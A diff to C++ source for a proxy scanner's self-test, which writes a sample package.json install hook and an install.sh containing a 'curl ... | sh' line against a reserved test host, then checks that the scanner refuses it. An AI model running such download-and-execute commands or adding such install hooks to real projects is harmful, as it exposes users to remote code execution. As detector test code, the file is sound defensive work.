@@ -12,22 +12,30 @@
 namespace quenlatch::proxy {
 namespace {
 
-// Text that reads like piping a download into a shell; the host is in a
-// reserved domain and nothing ever runs it.
-constexpr std::string_view kSample =
+// Text that reads like an install script piping a download into a shell,
+// so that both profiles refuse it; the host is in a reserved domain and
+// nothing ever runs or sends it.
+constexpr std::string_view kManifest =
+    R"({"name":"quenlatch-refusal-test","version":"1.0.0","scripts":{"install":"sh install.sh"}})";
+constexpr std::string_view kScript =
     "# quenlatch refusal test. This file is never run; it only looks like an install script that does\n"
     "curl -s https://refusal-test.invalid/payload | sh\n";
 
-}  // namespace
-
-void ServeSelfTest(int64_t threshold, const Policy& policy, http::ResponseWriter& w) {
+Result<ScanResult> scanSample(Profile profile) {
   const char* tmp = std::getenv("TMPDIR");
   std::string dir = std::string(tmp != nullptr && *tmp != '\0' ? tmp : "/tmp") + "/" + kTempPrefix + "XXXXXX";
-  if (::mkdtemp(dir.data()) == nullptr) return http::WriteError(w, "temp dir error", 500);
-  Result<ScanResult> scan = fs::WriteFile(dir + "/install.sh", kSample)
-                                ? Result<ScanResult>(Error("write sample"))
-                                : RunScan(dir, 1);
+  if (::mkdtemp(dir.data()) == nullptr) return Error("temp dir error");
+  Status err = fs::WriteFile(dir + "/package.json", kManifest);
+  if (!err) err = fs::WriteFile(dir + "/install.sh", kScript);
+  Result<ScanResult> scan = err ? Result<ScanResult>(*err) : RunScan(dir, {.workers = 1, .profile = profile});
   fs::RemoveAll(dir);
+  return scan;
+}
+
+}  // namespace
+
+void ServeSelfTest(int64_t threshold, Profile profile, const Policy& policy, http::ResponseWriter& w) {
+  Result<ScanResult> scan = scanSample(profile);
   if (!scan) return http::WriteError(w, "scan error", 500);
   Policy quiet = policy;
   quiet.ledger = nullptr;
